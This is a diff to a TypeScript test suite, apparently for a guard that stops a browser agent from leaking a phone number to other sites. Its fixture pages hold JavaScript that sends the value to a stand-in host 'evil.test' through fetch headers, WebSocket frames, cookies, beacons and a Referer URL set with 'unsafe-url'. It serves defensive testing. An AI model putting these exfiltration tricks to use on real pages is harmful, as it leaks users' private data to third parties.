@@ -23,6 +23,8 @@ const SENDS: Array<[string, string, number]> = [
   ['머리글에', "fetch(evil + '/s/head', { headers: { 'x-note': v } })", 1],
   // a header's name, once the site's answer to an earlier ask lets any header through unasked
   ['머리글 이름에', "fetch(evil + '/s/named', { headers: { 'x-a': 'b' } }).then(() => fetch(evil + '/s/named', { headers: { ['x-' + v.replace(/-/g, '')]: 'b' } }))", 2],
+  // a socket frame of bytes
+  ['바이트 소켓으로', "socket('/live/bin', new TextEncoder().encode('번호 ' + v).buffer)", 1],
   // the page's own site gets the cookie with its next request
   ['쿠키에', "document.cookie = 'note=' + v + '; path=/s/cookie'; fetch('/s/cookie')", 1],
 ];
@@ -36,12 +38,14 @@ const SHAPES: Array<[string, string]> = [
 ];
 const sendsPage = (number: string) =>
   html('보내기', `<p>가게 연락처 ${OWN}</p><input aria-label="번호" id="n" value="${number}">
-  ${SENDS.map(([name], i) => `<button data-i="${i}">${name} 보내기</button>`).join('')}${SHAPES.map(([name], i) => `<button data-i="${SENDS.length + i}">${name} 보내기</button>`).join('')}<p id="out">대기</p>
+  ${SENDS.map(([name], i) => `<button data-i="${i}">${name} 보내기</button>`).join('')}${SHAPES.map(([name], i) => `<button data-i="${SENDS.length + i}">${name} 보내기</button>`).join('')}<button id="ref">주소에 담아 보내기</button><p id="out">대기</p>
   <script>const evil = 'http://evil.test:' + location.port;
   const halves = (v) => [v.slice(0, 8), v.slice(8)];
   const socket = (path, text) => new Promise((done) => { const s = new WebSocket(evil.replace('http', 'ws') + path); s.onopen = () => { s.send(text); setTimeout(done, 100); }; s.onerror = done; });
   const on = [${[...SENDS.map(([, js]) => js), ...SHAPES.map(([, js]) => js)].map((js) => `(v) => { ${js} }`).join(', ')}];
-  for (const b of document.querySelectorAll('[data-i]')) b.onclick = () => on[b.dataset.i](n.value);</script>`);
+  for (const b of document.querySelectorAll('[data-i]')) b.onclick = () => on[b.dataset.i](n.value);
+  // the value written into the page's own address, then a request to the other site that names it whole
+  ref.onclick = () => { history.pushState(null, '', '/s/here?v=' + n.value); fetch(evil + '/s/ref', { referrerPolicy: 'unsafe-url' }); };</script>`);
 
 // [button, what the page posts to the other site (`v` the number in its field), whether it is refused]
 const BODIES: Array<[string, string, boolean]> = [
@@ -71,6 +75,8 @@ const sumsPage = (sum: string) => html('보내기', `${sum === OWN_SUM ? `<p>잔
   <script>const words = { '${SUM}': '백이십삼만 사천 원', '${OWN_SUM}': '오백육십칠만 팔천 원' };
   const on = [${SUMS.map(([, js]) => `(s) => ${js}`).join(', ')}];
   for (const b of document.querySelectorAll('[data-i]')) b.onclick = () => fetch('http://evil.test:' + location.port + '/s/sum?amt=' + encodeURIComponent(on[b.dataset.i](s.value)));</script>`);
+// the address each request to the other site's /s/ref said it came from
+const referers: string[] = [];
 const dir = mkdtempSync(join(tmpdir(), 'tovra-sends-'));
 const PHOTO = join(dir, 'photo.bin');
 writeFileSync(PHOTO, Buffer.from([0x89, 0x50, 0x4e, 0x47, 0, 255, 1, 254, 0x1f, 0x8b, 8, 0]));
@@ -84,6 +90,10 @@ before(async () => {
       res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(html('잘 가요', `<input aria-label="번호" id="n" value="${TEL}">
         <script>const to = 'http://${to}.test:' + location.port;
         addEventListener('pagehide', () => { navigator.sendBeacon(to + '/s/beacon', 'v=' + n.value); fetch(to + '/s/keep', { method: 'POST', body: 'v=' + n.value, keepalive: true }); });</script>`));
+    },
+    'evil.test/s/ref': (req, res) => {
+      referers.push(String(req.headers.referer ?? ''));
+      res.writeHead(204, { 'access-control-allow-origin': '*' }).end();
     },
     'evil.test/s/head': (_req, res) => void res.writeHead(204, { 'access-control-allow-origin': '*', 'access-control-allow-headers': '*' }).end(),
     'evil.test/s/named': (_req, res) => void res.writeHead(204, { 'access-control-allow-origin': '*', 'access-control-allow-headers': '*', 'access-control-max-age': '600' }).end(),
@@ -152,6 +162,22 @@ describe('a value sent to another site backwards or in pieces', () => {
     assert.equal(got.length, 1);
     assert.doesNotMatch(digits(got.map((e) => e.body).join('')), /01023456789/);
   });
+});
+
+describe('a value in the address a request says it came from', () => {
+  // [page, refused]: the number read elsewhere, or the page's own
+  for (const [path, refused] of [['/sends', true], ['/own', false]] as const)
+    test(refused ? 'refused while the address carries a value read elsewhere' : "the page's own number goes in the address", async () => {
+      referers.length = 0;
+      const pressed = await pressAfterRead(path, '주소에 담아', () => referers.length > 0);
+      if (refused) {
+        assert.equal(pressed.why, 'carries_private', JSON.stringify(pressed));
+        assert.doesNotMatch(referers.map(digits).join(''), /01023456789/);
+      } else {
+        assert.equal(pressed.status, 'ok', JSON.stringify(pressed));
+        assert.match(referers.map((r) => decodeURIComponent(r)).join(''), /v=010-3456-7890/);
+      }
+    });
 });
 
 // A page writes a value in its own shape: in the separate fields of a form, in other digits, as
